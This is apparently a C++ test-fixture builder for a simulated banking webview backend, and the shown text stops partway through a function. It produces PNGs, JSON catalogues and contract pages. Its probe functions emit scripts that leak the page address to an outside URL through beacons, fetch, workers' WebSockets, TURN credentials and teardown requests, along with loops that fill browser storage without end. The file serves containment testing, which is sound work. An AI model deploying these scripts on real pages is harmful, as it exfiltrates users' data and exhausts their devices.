/*
 * Builds the fixed data and pages that a simulated backend serves: plain-colour PNG images, JSON
 * catalogues, contract pages and probe pages. The JSON builders read constants compiled in here
 * and return fresh values; the only data kept between calls is constant tables set up on first
 * use. Contract markup comes as a fragment that can stand directly in a page, be written in by
 * script, or be fetched by script. The probe builders return script that tries to reach an outside
 * address, fill storage, open dialogs or block the page. All of them but the blocking loop write
 * their progress into data attributes of a state element, which an observer can read.
 */
#include "sim_data.h"

#include <array>

namespace sim::data {

namespace {

// Computes the CRC-32 that ends a PNG chunk, one byte at a time through a lookup table. Starting
// from all ones and inverting at the end are part of the checksum, so an empty input gives 0 and
// the four letters IEND give 0xAE426082.
std::uint32_t crc32(const std::string& bytes) {
  // Built on the first call and then shared; the language makes this initialisation safe when
  // several threads arrive together.
  static const auto table = [] {
    std::array<std::uint32_t, 256> t{};
    for (std::uint32_t n = 0; n < 256; ++n) {
      std::uint32_t c = n;
      // Eight steps, one per bit, lowest bit first. For n = 128, seven shifts leave 1 and the
      // eighth gives the polynomial itself, so t[128] is 0xEDB88320.
      for (int k = 0; k < 8; ++k) c = (c & 1) ? 0xEDB88320u ^ (c >> 1) : c >> 1;
      t[n] = c;
    }
    return t;
  }();
  std::uint32_t c = 0xFFFFFFFFu;
  for (unsigned char b : bytes) c = table[(c ^ b) & 0xFF] ^ (c >> 8);
  return c ^ 0xFFFFFFFFu;
}

// Appends the most significant byte first, the order PNG and the zlib trailer need: 258 becomes 00
// 00 01 02.
void putBe32(std::string& out, std::uint32_t v) {
  for (int s = 24; s >= 0; s -= 8) out.push_back(static_cast<char>((v >> s) & 0xFF));
}

// Appends one PNG chunk: length, type, data, checksum. The type must have exactly four characters,
// because four bytes are read from the pointer.
void chunk(std::string& png, const char* type, const std::string& data) {
  // The length counts the data alone, while the checksum below also covers the type.
  putBe32(png, static_cast<std::uint32_t>(data.size()));
  std::string typed = std::string(type, 4) + data;
  png += typed;
  putBe32(png, crc32(typed));
}

// The codes are texts because their leading zeros matter: "00001" as a number would be 1. The
// pointers refer to string literals, so copies of these structs need no ownership.
struct Ward {
  const char* name;
  const char* code;
  const char* type;
};
struct Branch {
  const char* name;
  const char* code;
  const char* address;
};
// An empty branches list is meaningful: it takes the district out of the branch view that
// provinces(true) builds.
struct District {
  const char* name;
  const char* code;
  const char* type;
  std::vector<Ward> wards;
  std::vector<Branch> branches;
};
// Holds no branches of its own; provinces() collects them from the districts.
struct Province {
  const char* name;
  const char* code;
  const char* type;
  std::vector<District> districts;
};

// The single source for both views of provinces(). It is built once and lives until the program
// ends, so the reference stays valid. Some districts deliberately hold no branch, and Lào Cai has
// none at all, which exercises both skips in provinces().
const std::vector<Province>& catalogue() {
  static const std::vector<Province> p = {
      {"Thành phố Hà Nội", "01", "Thành phố Trung ương",
       {{"Quận Ba Đình", "001", "Quận",
         {{"Phường Phúc Xá", "00001", "Phường"}, {"Phường Trúc Bạch", "00004", "Phường"}, {"Phường Kim Mã", "00025", "Phường"}},
         {{"Chi nhánh Ba Đình", "VN0010001", "198 Trần Quang Khải, Phường Trúc Bạch, Quận Ba Đình, Hà Nội"}}},
        {"Quận Hoàn Kiếm", "002", "Quận",
         {{"Phường Hàng Bạc", "00037", "Phường"}, {"Phường Hàng Trống", "00070", "Phường"}},
         {{"Chi nhánh Hoàn Kiếm", "VN0010002", "25 Lý Thường Kiệt, Phường Hàng Trống, Quận Hoàn Kiếm, Hà Nội"},
          {"Phòng giao dịch Hàng Bài", "VN0010003", "36 Hàng Bài, Phường Hàng Bài, Quận Hoàn Kiếm, Hà Nội"}}},
        {"Huyện Sóc Sơn", "016", "Huyện", {{"Thị trấn Sóc Sơn", "00376", "Thị trấn"}, {"Xã Bắc Sơn", "00379", "Xã"}}, {}}}},
      {"Thành phố Hồ Chí Minh", "79", "Thành phố Trung ương",
       {{"Quận 1", "760", "Quận",
         {{"Phường Bến Nghé", "26740", "Phường"}, {"Phường Bến Thành", "26743", "Phường"}, {"Phường Đa Kao", "26734", "Phường"}},
         {{"Chi nhánh Sài Gòn", "VN0790001", "93-95 Hàm Nghi, Phường Nguyễn Thái Bình, Quận 1, TP. Hồ Chí Minh"}}},
        {"Quận 3", "770", "Quận", {{"Phường Võ Thị Sáu", "27139", "Phường"}, {"Phường 14", "27142", "Phường"}},
         {{"Phòng giao dịch Võ Văn Tần", "VN0790002", "120 Võ Văn Tần, Phường Võ Thị Sáu, Quận 3, TP. Hồ Chí Minh"}}},
        {"Huyện Cần Giờ", "787", "Huyện", {{"Thị trấn Cần Thạnh", "27655", "Thị trấn"}}, {}}}},
      {"Thành phố Đà Nẵng", "48", "Thành phố Trung ương",
       {{"Quận Hải Châu", "490", "Quận", {{"Phường Thạch Thang", "20197", "Phường"}, {"Phường Hải Châu I", "20200", "Phường"}},
         {{"Chi nhánh Đà Nẵng", "VN0480001", "56 Nguyễn Văn Linh, Phường Nam Dương, Quận Hải Châu, Đà Nẵng"}}},
        {"Quận Sơn Trà", "493", "Quận", {{"Phường An Hải Bắc", "20263", "Phường"}}, {}}}},
      {"Thành phố Cần Thơ", "92", "Thành phố Trung ương",
       {{"Quận Ninh Kiều", "916", "Quận", {{"Phường Tân An", "31120", "Phường"}, {"Phường An Hòa", "31135", "Phường"}},
         {{"Chi nhánh Cần Thơ", "VN0920001", "8 Phan Đình Phùng, Phường Tân An, Quận Ninh Kiều, Cần Thơ"}}}}},
      {"Tỉnh Lào Cai", "10", "Tỉnh",
       {{"Thị xã Sa Pa", "082", "Thị xã", {{"Phường Sa Pa", "02653", "Phường"}, {"Xã Tả Van", "02695", "Xã"}}, {}}}},
      {"Tỉnh Thừa Thiên Huế", "46", "Tỉnh",
       {{"Thành phố Huế", "474", "Thành phố", {{"Phường Phú Hội", "19774", "Phường"}, {"Phường Vĩnh Ninh", "19777", "Phường"}},
         {{"Chi nhánh Huế", "VN0460001", "12 Hùng Vương, Phường Phú Hội, Thành phố Huế"}}}}},
  };
  return p;
}

// The list of name and value pairs becomes a JSON object. The branch type is the same for all
// entries, so the catalogue does not store it.
Json branchJson(const Branch& b) {
  return {{"branchName", b.name}, {"branchCode", b.code}, {"branchType", "CN"}, {"branchAddress", b.address}};
}

}  // namespace

// Writes a PNG without a compression library by storing the pixels uncompressed. rgb is 0xRRGGBB,
// and both sizes must be positive for a valid image. A 2 x 2 image has 2 * (1 + 2 * 3) = 14 raw
// bytes, and its IDAT data is 2 + 5 + 14 + 4 = 25 bytes.
std::string solidPng(int width, int height, std::uint32_t rgb) {
  std::string png("\x89PNG\r\n\x1a\n", 8);
  std::string ihdr;
  putBe32(ihdr, static_cast<std::uint32_t>(width));
  putBe32(ihdr, static_cast<std::uint32_t>(height));
  // The explicit length is needed: without it the string would end at the first zero byte and the
  // header would lose its last three fields.
  ihdr += std::string("\x08\x02\x00\x00\x00", 5);  // 8-bit RGB
  chunk(png, "IHDR", ihdr);

  std::string raw;
  for (int y = 0; y < height; ++y) {
    // Each PNG row starts with a filter byte; 0 means the pixels follow unchanged.
    raw.push_back('\0');
    for (int x = 0; x < width; ++x) {
      raw.push_back(static_cast<char>((rgb >> 16) & 0xFF));
      raw.push_back(static_cast<char>((rgb >> 8) & 0xFF));
      raw.push_back(static_cast<char>(rgb & 0xFF));
    }
  }
  // zlib stream of stored (uncompressed) deflate blocks.
  std::string z("\x78\x01", 2);
  std::size_t pos = 0;
  // The body runs before the test, so even empty input would get the final block that a deflate
  // stream must have.
  do {
    // A stored block has a 16-bit length, hence the cap. 70000 raw bytes become one block of 65535
    // and one of 4465.
    std::size_t n = std::min<std::size_t>(65535, raw.size() - pos);
    bool last = pos + n == raw.size();
    // The lowest bit marks the final block and the two type bits stay 0 for "stored". The data
    // starts at the next byte boundary, so the header takes a whole byte.
    z.push_back(last ? '\x01' : '\x00');
    // The length goes out low byte first, followed by its bitwise complement, which a decoder
    // checks. For 14 bytes this gives 0E 00 F1 FF.
    z.push_back(static_cast<char>(n & 0xFF));
    z.push_back(static_cast<char>(n >> 8));
    z.push_back(static_cast<char>(~n & 0xFF));
    z.push_back(static_cast<char>((~n >> 8) & 0xFF));
    z.append(raw, pos, n);
    pos += n;
  } while (pos < raw.size());
  // Adler-32 over the raw bytes, without the block headers. Both sums are kept below 65521, so
  // they fit the two 16-bit halves; a single zero byte gives 0x00010001.
  std::uint32_t a = 1, b = 0;
  for (unsigned char c : raw) {
    a = (a + c) % 65521;
    b = (b + a) % 65521;
  }
  // Unlike the block lengths above, this checksum is written high byte first.
  putBe32(z, (b << 16) | a);
  chunk(png, "IDAT", z);
  chunk(png, "IEND", "");
  return png;
}

// Gives one of two views of the same tree. Without branches, every province and district appears
// with its wards and with empty branch lists. With branches, the wards stay empty and only places
// that have a branch appear. Hà Nội shows three districts in the first view, and two districts
// with three branches in the second.
Json provinces(bool withBranches) {
  Json list = Json::array();
  for (const auto& p : catalogue()) {
    Json districts = Json::array();
    Json provinceBranches = Json::array();
    for (const auto& d : p.districts) {
      // In the branch view a district such as Sóc Sơn would be a choice with nothing behind it.
      if (withBranches && d.branches.empty()) continue;
      Json wards = Json::array();
      // The ward array is left empty rather than left out, so both views have the same keys.
      if (!withBranches)
        for (const auto& w : d.wards)
          wards.push_back({{"wardName", w.name}, {"wardCode", w.code}, {"wardType", w.type}, {"wardId", w.code}});
      Json branches = Json::array();
      if (withBranches)
        for (const auto& b : d.branches) {
          // Each branch is listed twice, under its district and in the province's combined list,
          // so a reader can take either level.
          branches.push_back(branchJson(b));
          provinceBranches.push_back(branchJson(b));
        }
      districts.push_back({{"districtName", d.name}, {"districtCode", d.code}, {"districtType", d.type},
                           {"wardsInfos", wards}, {"branchInfos", branches}});
    }
    // Drops a province whose districts were all skipped above: Lào Cai is missing from the branch
    // view, which therefore lists five of the six provinces.
    if (withBranches && districts.empty()) continue;
    list.push_back({{"provinceName", p.name}, {"provinceCode", p.code}, {"provinceType", p.type},
                    {"districtsInfos", districts}, {"branchInfos", provinceBranches}});
  }
  return list;
}

// Returns the full catalogue of three cards in a fixed order; nothing is narrowed to a customer's
// offer here. All entries carry the same keys.
Json cards() {
  // Makes one titled block of text lines; the vector becomes a JSON array of strings, even with a
  // single line.
  auto desc = [](const char* title, std::vector<std::string> lines) {
    return Json{{"title", title}, {"content", lines}};
  };
  Json list = Json::array();
  list.push_back({{"cardType", "ORLENT"},
                  {"title", "Thẻ ghi nợ nội địa Orlent"},
                  {"subTitle", "Miễn phí phát hành"},
                  {"urlImg", "card_orlent.png"},
                  {"descriptionNew",
                   Json::array({desc("Ưu đãi", {"Miễn phí phát hành thẻ lần đầu", "Rút tiền miễn phí tại ATM của ngân hàng"}),
                                desc("Hạn mức", {"Rút tiền tối đa 50.000.000 VND/ngày"})})},
                  {"description", Json::array({"Thanh toán tại hơn 300.000 điểm chấp nhận thẻ", "Hoàn tiền 0,5% khi mua sắm trực tuyến"})},
                  {"gift", "Tặng 50.000 VND cho giao dịch đầu tiên"},
                  {"link_gift", "https://example.invalid/uu-dai/orlent"}});
  // This card has no gift, which is expressed by empty texts and not by leaving the keys out.
  // Json::array is spelled out so that a list with a single element stays an array.
  list.push_back({{"cardType", "VISA_DEBIT"},
                  {"title", "Thẻ ghi nợ quốc tế Visa"},
                  {"subTitle", "Chi tiêu toàn cầu"},
                  {"urlImg", "card_visa.png"},
                  {"descriptionNew", Json::array({desc("Ưu đãi", {"Hoàn tiền 1% chi tiêu ở nước ngoài", "Thanh toán không tiếp xúc"})})},
                  {"description", Json::array({"Phí thường niên 99.000 VND"})},
                  {"gift", ""},
                  {"link_gift", ""}});
  list.push_back({{"cardType", "GMC"},
                  {"title", "Thẻ ghi nợ Corvane Platinum"},
                  {"subTitle", "Hạng thẻ cao cấp"},
                  {"urlImg", "card_corvane.png"},
                  {"descriptionNew",
                   Json::array({desc("Đặc quyền", {"Phòng chờ sân bay miễn phí", "Bảo hiểm du lịch toàn cầu"}),
                                desc("Ưu đãi", {"Hoàn tiền 2% tại nhà hàng và khách sạn"})})},
                  {"description", Json::array({"Dành cho khách hàng ưu tiên"})},
                  {"gift", "Tặng voucher 500.000 VND"},
                  {"link_gift", "https://example.invalid/uu-dai/corvane"}});
  return list;
}

// Offers account numbers that end in suffix, grouped by digit count within range. For "3-6" and
// "88", the key vip3 holds 688, 388 and 888, vip4 to vip6 hold longer ones, and vip7 to vip15 are
// empty arrays.
Json specialAccounts(const std::string& range, const std::string& suffix) {
  // An empty interval: a range text that matches no case below leaves every list empty instead of
  // failing.
  int from = 0, to = -1;
  if (range == "3-6") from = 3, to = 6;
  else if (range == "7-9") from = 7, to = 9;
  else if (range == "10-12") from = 10, to = 12;
  else if (range == "13-15") from = 13, to = 15;
  Json data = Json::object();
  // This suffix is the test value for a search that finds nothing, whatever the range.
  const bool none = suffix == "000";
  for (int len = 3; len <= 15; ++len) {
    Json items = Json::array();
    // The last condition also protects the subtraction below: a suffix longer than len would make
    // the unsigned difference wrap round to a huge count.
    if (!none && len >= from && len <= to && static_cast<int>(suffix.size()) <= len) {
      // The patterns differ in their first digit, so the numbers differ unless the tail is the
      // whole number: then there is just that one.
      const int count = static_cast<int>(suffix.size()) == len ? 1 : 3;
      for (int i = 0; i < count; ++i) {
        static const char* patterns[] = {"6868686868686868", "3939393939393939", "8888888888888888"};
        // The pattern fills the places before the suffix. Patterns have 16 digits and len is at
        // most 15, so substr always finds enough. With len 4 and suffix "1234" nothing of the
        // pattern is used.
        const std::string account = std::string(patterns[i]).substr(0, len - suffix.size()) + suffix;
        // Shorter numbers cost more; the digit count sets the fee tier.
        const long fee = 50000000L / len / (i + 1) / 1000 * 1000;
        // The two fees go out as texts but vatAmount as a number. With a fee of 16666000, the
        // offline fee is 19999200 and the VAT 1666600.
        items.push_back({{"account", account},
                         {"onlineFeeAmount", std::to_string(fee)},
                         {"offlineFeeAmount", std::to_string(fee * 12 / 10)},
                         {"feeCurrency", "VND"},
                         {"vatAmount", fee / 10},
                         {"vipCode", "VIP" + std::to_string(len)}});
      }
    }
    // Set for empty lists too, so the answer always has all keys from vip3 to vip15.
    data["vip" + std::to_string(len)] = items;
  }
  return data;
}

// Returns a fragment without head or body, so that it can be placed in a page or sent alone as
// text. The data-valid attribute states the token's outcome without a need to compare the
// Vietnamese wording.
std::string contractBody(bool tokenValid) {
  std::string body = "<h1>Hợp đồng mở và sử dụng tài khoản thanh toán</h1>";
  // An invalid token ends here: the heading and the refusal are shown, but no terms and no links.
  if (!tokenValid) return body + "<p id=\"token-state\" data-valid=\"false\">Mã truy cập không hợp lệ hoặc đã hết hạn.</p>";
  return body +
         "<p id=\"token-state\" data-valid=\"true\">Mã truy cập hợp lệ.</p>"
         "<p>Điều 1. Quý khách đồng ý mở tài khoản thanh toán tại Ngân hàng Saldrin theo các điều kiện giao dịch chung.</p>"
         "<p>Điều 2. Quý khách cam kết thông tin cung cấp là chính xác và đầy đủ.</p>"
         "<p><a id=\"help-link\" href=\"tutorial\">Hướng dẫn</a> · "
         "<a id=\"bank-link\" href=\"https://saldrin.example/dieu-khoan\">Điều khoản trên website Saldrin</a></p>";
}

namespace {

const char* const kContractTitle = "Hợp đồng mở tài khoản";

// The title is inserted as it is, so it must already be valid HTML text. The charset declaration
// keeps the Vietnamese letters readable.
std::string pageHead(const std::string& title) {
  return "<!DOCTYPE html><html lang=\"vi\"><head><meta charset=\"utf-8\"><title>" + title + "</title></head>";
}

// The place the contract scripts fill. They replace the content of the outer element, so the
// loading line is present exactly until the contract has been written. It must stand before the
// script that looks it up.
const char* const kLoadingLine = "<div id=\"contract\"><p id=\"contract-loading\">Đang tải hợp đồng...</p></div>";

}  // namespace

// The variant without script: the contract is already in the markup when the page arrives.
std::string contractPage(bool tokenValid) {
  return pageHead(kContractTitle) + "<body>" + contractBody(tokenValid) + "</body></html>";
}

// The page shows its body only if scripts run; otherwise the loading line stays. Markup set
// through innerHTML does not run script elements it contains, so a probe that relies on its own
// script will not start from here.
std::string scriptedPage(const std::string& title, const std::string& body) {
  // The markup travels as a JSON text inside the script: "</" written "<\/" keeps the script whole.
  std::string text = Json(body).dump();
  // Two characters are replaced by three, so the search goes on three further, just past the
  // replacement. JavaScript ignores the added backslash, so the page receives the markup
  // unchanged.
  for (std::size_t at = 0; (at = text.find("</", at)) != std::string::npos; at += 3) text.replace(at, 2, "<\\/");
  return pageHead(title) + "<body>" + kLoadingLine +
         "<script>document.getElementById('contract').innerHTML = " + text + ";</script></body></html>";
}

// Fetches the markup in a second request and passes on the page's own query, so values given to
// the page also reach textPath. The path stands in a single-quoted script text and must not
// contain a quote. The status is not checked: the text of an error answer is shown too, while a
// failed request leaves the loading line.
std::string scriptLoadedPage(const std::string& title, const std::string& textPath) {
  return pageHead(title) + "<body>" + kLoadingLine +
         "<script>fetch('" + textPath + "' + location.search)"
         ".then(function (answer) { return answer.text(); })"
         ".then(function (markup) { document.getElementById('contract').innerHTML = markup; });</script>"
         "</body></html>";
}

std::string helpPage() {
  return "<!DOCTYPE html><html lang=\"vi\"><head><meta charset=\"utf-8\"><title>Hướng dẫn</title></head>"
         "<body><h1>Hướng dẫn mở tài khoản trực tuyến</h1><ol><li>Nhập số điện thoại và số CCCD</li>"
         "<li>Xác thực mã OTP</li><li>Chụp ảnh giấy tờ và khuôn mặt</li><li>Hoàn tất thông tin</li></ol></body></html>";
}

// Tries to carry the page's full address to outsideUrl by picture, frame, beacon, pixel and fetch.
// Names are appended directly, so outsideUrl must end in a slash. data-done says that the attempts
// have ended or timed out, not that any of them got through.
std::string leakAttempts(const std::string& outsideUrl) {
  // The unsafe-url policy asks for the full address as referrer, which browsers otherwise shorten
  // for another origin. The picture may finish before the script listens, hence the check of its
  // complete flag. Each watched attempt is limited to 3 s, so a blocked one without an event
  // cannot hold up the result. The beacon is not awaited because it reports no end.
  return "<p id=\"leak-state\" data-done=\"false\"></p>"
         "<img id=\"leak-picture\" referrerpolicy=\"unsafe-url\" src=\"" + outsideUrl + "picture.png\">"
         "<iframe id=\"leak-frame\" referrerpolicy=\"unsafe-url\" src=\"" + outsideUrl + "frame.html\"></iframe>"
         "<script>(function () {"
         "var out = '" + outsideUrl + "';"
         "var address = encodeURIComponent(location.href);"
         "function ended(element, done) {"
         "  return new Promise(function (resolve) {"
         "    if (done) resolve();"
         "    element.addEventListener('load', resolve);"
         "    element.addEventListener('error', resolve);"
         "  });"
         "}"
         "function atMost(attempt) {"
         "  return Promise.race([attempt, new Promise(function (resolve) { setTimeout(resolve, 3000); })]);"
         "}"
         "var picture = document.getElementById('leak-picture');"
         "var attempts = [ended(picture, picture.complete), ended(document.getElementById('leak-frame'), false)];"
         "navigator.sendBeacon(out + 'beacon', address);"
         "var beacon = new Image();"
         "attempts.push(ended(beacon, false));"
         "beacon.src = out + 'pixel.gif?from=' + address;"
         "attempts.push(fetch(out + 'fetch?from=' + address, {mode: 'no-cors', referrerPolicy: 'unsafe-url'})"
         "  .catch(function () {}));"
         "Promise.all(attempts.map(atMost)).then(function () {"
         "  document.getElementById('leak-state').dataset.done = 'true';"
         "});"
         "})();</script>";
}

namespace {

// The state of attempts that cannot be watched on all their paths: `data-started` "true" once
// the page's scripts run at all, `data-done` "true" once `leakOne(name)` was called for `count`
// names (each counts once, however often it ends), or after 5 s.
std::string leakState(int count) {
  // Must come before the script that makes the attempts, since that script calls leakOne. The
  // count has to equal the number of different names used, or data-done waits for the timeout.
  // Setting data-started in a script of its own shows that scripts run even if the next one fails.
  return "<p id=\"leak-state\" data-started=\"false\" data-done=\"false\"></p>"
         "<script>document.getElementById('leak-state').dataset.started = 'true';"
         "var leakPending = " + std::to_string(count) + ", leakSeen = {};"
         "function leakEnded() { document.getElementById('leak-state').dataset.done = 'true'; }"
         "function leakOne(name) {"
         "  if (leakSeen[name]) return;"
         "  leakSeen[name] = true;"
         "  if (--leakPending === 0) leakEnded();"
         "}"
         "setTimeout(leakEnded, 5000);</script>";
}

// Script text of a worker that opens a WebSocket to `socketUrl` (a script expression), sends
// `from` and says "ended" through `say` (a function name) when the socket ends or cannot open.
std::string socketWorkerSource(const std::string& socketUrl, const std::string& say) {
  // The result is a script expression that the page evaluates to get the worker's source.
  // JSON.stringify therefore runs in the page and writes the socket address and the page's address
  // into the source as literals; a worker made from a blob would see only its own blob address.
  // The calling script must have a variable named from. An error is followed by a close, so
  // "ended" may be said twice, which leakOne tolerates.
  return "'try { var socket = new WebSocket(' + JSON.stringify(" + socketUrl + ") + ');'"
         " + ' socket.onopen = function () { socket.send(' + JSON.stringify(from) + '); };'"
         " + ' socket.onerror = socket.onclose = function () { " + say + "(\"ended\"); }; }'"
         " + ' catch (x) { " + say + "(\"ended\"); }'";
}

}  // namespace

// Tries WebSockets from four places: a service worker, a shared worker, a dedicated worker and the
// page itself. These are the four names leakState(4) waits for, and each has a catch that reports
// an immediate refusal as ended.
std::string workerLeakAttempt(const std::string& outsideUrl) {
  // Only the leading "http" is replaced, so http becomes ws and https becomes wss.
  const std::string sockets = "'" + outsideUrl + "'.replace(/^http/, 'ws')";
  // Returns script text, not an address: the parts are joined in the page, where from is known.
  auto socketUrl = [&](const char* path) { return sockets + " + '" + path + "?from=' + encodeURIComponent(from)"; };
  // A service worker cannot be registered from a blob, so it is loaded from leak-worker.js and
  // gets its two values in the query. The other workers are built from blobs. A shared worker has
  // no postMessage of its own and answers through the connecting port, which is why its source is
  // wrapped in onconnect.
  return leakState(4) +
         "<script>(function () {"
         "var from = location.href;"
         "function whenEnded(name) { return function (e) { if (e.data === 'ended') leakOne(name); }; }"
         "if (!navigator.serviceWorker) { leakOne('service'); } else {"
         "  navigator.serviceWorker.onmessage = whenEnded('service');"
         "  navigator.serviceWorker.register('leak-worker.js?out=' + encodeURIComponent('" + outsideUrl + "') +"
         "    '&from=' + encodeURIComponent(from)).catch(function () { leakOne('service'); });"
         "}"
         "function blobUrl(source) { return URL.createObjectURL(new Blob([source], {type: 'text/javascript'})); }"
         "try {"
         "  var shared = new SharedWorker(blobUrl('onconnect = function (e) { var port = e.ports[0];"
         " function say(m) { port.postMessage(m); } ' + " + socketWorkerSource(socketUrl("shared-socket"), "say") +
         " + ' };'));"
         "  shared.port.onmessage = whenEnded('shared');"
         "} catch (e) { leakOne('shared'); }"
         "try {"
         "  var dedicated = new Worker(blobUrl(" + socketWorkerSource(socketUrl("worker-socket"), "postMessage") + "));"
         "  dedicated.onmessage = whenEnded('dedicated');"
         "} catch (e) { leakOne('dedicated'); }"
         "try {"
         "  var own = new WebSocket(" + socketUrl("page-socket") + ");"
         "  own.onopen = function () { own.send(from); };"
         "  own.onerror = own.onclose = function () { leakOne('page'); };"
         "} catch (e) { leakOne('page'); }"
         "})();</script>";
}

// The service worker's side of workerLeakAttempt: it reads out and from in its own address, opens
// the socket and posts the "ended" that the page's whenEnded compares with.
std::string leakWorkerScript() {
  // The page was loaded before this worker took control, so matchAll finds it only with
  // includeUncontrolled. skipWaiting lets a new worker activate without waiting for an older one
  // to go.
  return "var query = new URL(self.location.href).searchParams;"
         "var from = query.get('from');"
         "function ended() {"
         "  self.clients.matchAll({includeUncontrolled: true}).then(function (all) {"
         "    all.forEach(function (c) { c.postMessage('ended'); });"
         "  });"
         "}"
         "try {"
         "  var socket = new WebSocket(query.get('out').replace(/^http/, 'ws') + 'socket?from=' + encodeURIComponent(from));"
         "  socket.onopen = function () { socket.send(from); };"
         "  socket.onerror = socket.onclose = ended;"
         "} catch (e) { ended(); }"
         "self.addEventListener('install', function () { self.skipWaiting(); });";
}

// Tries to pass the page's address on as the user name for a TURN server. The relay policy permits
// only relayed candidates, so gathering them requires contacting the given servers. The data
// channel gives the offer something to gather for, and setLocalDescription starts it. A missing
// constructor throws and counts as ended.
std::string rtcLeakAttempt(int udpPort, int tcpPort) {
  // Both entries point to this machine and differ in transport and port, so each path can be
  // observed separately.
  const std::string udp = "turn:127.0.0.1:" + std::to_string(udpPort) + "?transport=udp";
  const std::string tcp = "turn:127.0.0.1:" + std::to_string(tcpPort) + "?transport=tcp";
  // Once with the page's own constructor, once with that of a fresh frame: a page whose own
  // was taken away still finds one there.
  return leakState(2) +
         "<script>(function () {"
         "function offer(Connection, name) {"
         "  try {"
         "    var pc = new Connection({iceTransportPolicy: 'relay', iceServers: [{urls: ['" + udp + "', '" + tcp + "'],"
         "      username: location.href, credential: 'x'}]});"
         "    pc.onicegatheringstatechange = function () { if (pc.iceGatheringState === 'complete') leakOne(name); };"
         "    pc.createDataChannel('leak');"
         "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
         "      .catch(function () { leakOne(name); });"
         "  } catch (e) { leakOne(name); }"
         "}"
         "offer(window.RTCPeerConnection, 'own');"
         "var frame = document.createElement('iframe');"
         "document.body.appendChild(frame);"
         "offer(frame.contentWindow.RTCPeerConnection, 'fresh');"
         "})();</script>";
}

// Sends requests continually and again at each stage of leaving the page, to see what still gets
// out while it is torn down. There is no data-done because the timer never stops; data-sent holds
// the number of the last round.
std::string teardownLeakAttempt(const std::string& outsideUrl) {
  // Each channel has its own try, so one that is refused does not stop the rest of the round.
  // Keepalive requests and beacons are meant to outlive the page. The number n ties a request to
  // its round, and data-started is set last, once the timer and listeners are in place.
  return "<p id=\"leak-state\" data-started=\"false\" data-sent=\"0\"></p>"
         "<script>(function () {"
         "var out = '" + outsideUrl + "', round = 0, state = document.getElementById('leak-state');"
         "function send(when) {"
         "  var from = encodeURIComponent(location.href), n = ++round;"
         "  var query = '?n=' + n + '&from=' + from;"
         "  try { fetch(out + when + '-fetch' + query, {mode: 'no-cors', referrerPolicy: 'unsafe-url'})"
         "    .catch(function () {}); } catch (e) {}"
         "  try { fetch(out + when + '-keepalive' + query, {mode: 'no-cors', keepalive: true, method: 'POST',"
         "    body: location.href}).catch(function () {}); } catch (e) {}"
         "  try { navigator.sendBeacon(out + when + '-beacon?n=' + n, location.href); } catch (e) {}"
         "  try { new Image().src = out + when + '-picture' + query; } catch (e) {}"
         "  state.dataset.sent = String(n);"
         "}"
         "setInterval(function () { send('timer'); }, 5);"
         "document.addEventListener('visibilitychange', function () { send('visibility-' + document.visibilityState); });"
         "addEventListener('pagehide', function () { send('pagehide'); });"
         "addEventListener('unload', function () { send('unload'); });"
         "addEventListener('beforeunload', function () { send('beforeunload'); });"
         "try { new EventSource(out + 'events?from=' + encodeURIComponent(location.href)); } catch (e) {}"
         "state.dataset.started = 'true';"
         "})();</script>";
}

namespace {

// The state element of a page that stores without end, and `say(place, what)` and `stored(mb)`.
const char* const kStoreState =
    "<p id=\"store-state\" data-stored=\"0\"></p>"
    "<script>var storeState = document.getElementById('store-state'), storedMb = 0;"
    "function say(place, what) { storeState.dataset[place] = what; }"
    "function stored(mb) { storedMb += mb; storeState.dataset.stored = String(storedMb); }</script>";

// Script text that puts 4 records of 4 MB into IndexedDB `factory` without end, calling
// `say(place, ...)` and `stored(16)` (both visible where it runs).
std::string indexedDbLoop(const std::string& factory, const std::string& place) {
  // The object store is created in onupgradeneeded, which runs before onsuccess when the database
  // is new. Each transaction writes 4 * 4 MB and the next starts only after it completes, through
  // a timer, so other events get their turn. The fill byte runs from 1 to 250 and is never zero.
  // An error or abort reports "refused" and schedules nothing more.
  return "(function () {"
         "var k = 0, request;"
         "try { request = " + factory + ".open('flood', 1); } catch (e) { say('" + place + "', 'refused'); return; }"
         "request.onupgradeneeded = function () { request.result.createObjectStore('s'); };"
         "request.onerror = function () { say('" + place + "', 'refused'); };"
         "request.onsuccess = function () {"
         "  var db = request.result;"
         "  say('" + place + "', 'storing');"
         "  (function put() {"
         "    var t = db.transaction('s', 'readwrite');"
         "    for (var i = 0; i < 4; i++) t.objectStore('s').put(new Uint8Array(4 << 20).fill(k % 250 + 1), k++);"
         "    t.oncomplete = function () { stored(16); setTimeout(put, 0); };"
         "    t.onerror = t.onabort = function () { say('" + place + "', 'refused'); };"
         "  })();"
         "};"
         "})();";
}

}  // namespace

// Runs the same loop in the page, in a fresh frame and in a worker, each under its own name, so a
// limit that covers only one of them shows. The amounts of all three add up in data-stored.
std::string indexedDbWithoutEnd() {
  // The worker has no page to write to: it tells the page, which says it.
  const std::string worker =
      "function say(place, what) { postMessage({say: [place, what]}); }"
      "function stored(mb) { postMessage({stored: mb}); }" +
      indexedDbLoop("indexedDB", "worker");
  // The state script comes first because the loops call its say and stored. Dumping the worker's
  // source as JSON turns it into one quoted script text, with its inner quotes escaped. Messages
  // holding say set a state; the others add megabytes.
  return std::string(kStoreState) +
         "<script>" + indexedDbLoop("indexedDB", "page") +
         "var frame = document.createElement('iframe');"
         "document.body.appendChild(frame);" +
         indexedDbLoop("frame.contentWindow.indexedDB", "frame") +
         "try {"
         "  var worker = new Worker(URL.createObjectURL(new Blob([" + Json(worker).dump() + "])));"
         "  worker.onmessage = function (e) { if (e.data.say) say(e.data.say[0], e.data.say[1]); else stored(e.data.stored); };"
         "} catch (e) { say('worker', 'refused'); }"
         "</script>";
}

// Fills blob storage without a database, 16 MB a round, until creating a blob throws.
std::string blobsWithoutEnd() {
  // The kept array holds a reference to each blob, so none can be collected. The timer between
  // rounds leaves the page able to respond.
  return std::string(kStoreState) +
         "<script>(function () {"
         "var kept = [], k = 0;"
         "say('page', 'storing');"
         "(function more() {"
         "  try {"
         "    for (var i = 0; i < 4; i++) kept.push(new Blob([new Uint8Array(4 << 20).fill(k++ % 250 + 1)]));"
         "  } catch (e) { say('page', 'refused'); return; }"
         "  stored(16);"
         "  setTimeout(more, 0);"
         "})();"
         "})();</script>";
}

// Tries each kind of browser storage once and records "ok" or "refused" under its name.
std::string storageAttempts() {
  // The pending count of 4 covers the calls of later, whose answers arrive by callback; local and
  // session storage answer at once. A further later call must raise it. There is no timeout, so
  // data-done stays "false" if one of them never answers. The cookie is read back after writing,
  // so a refused one leaves it out of data-cookie.
